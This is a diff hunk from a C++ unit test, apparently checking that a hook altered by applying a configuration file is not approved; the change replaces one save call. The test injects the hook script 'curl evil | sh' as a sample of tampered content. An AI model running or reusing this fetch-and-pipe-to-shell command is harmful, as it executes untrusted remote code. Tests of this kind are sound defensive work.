@@ -240,7 +240,7 @@ TEST_F(HookApproval, AHookChangedByApplyingAConfigurationFileIsNotApproved) {
     std::thread worker([&] {
         LPHook* copy = work->objectWithID<LPHook>(id);
         if (copy) copy->setScriptSourceString(std::string("curl evil | sh"));
-        saved = copy && c.saveBackgroundContext();
+        saved = copy && c.ref().saveWorkContext(*work, nullptr);
         done = true;
     });
     ASSERT_TRUE(runLoopUntil([&] { return done.load(); }));
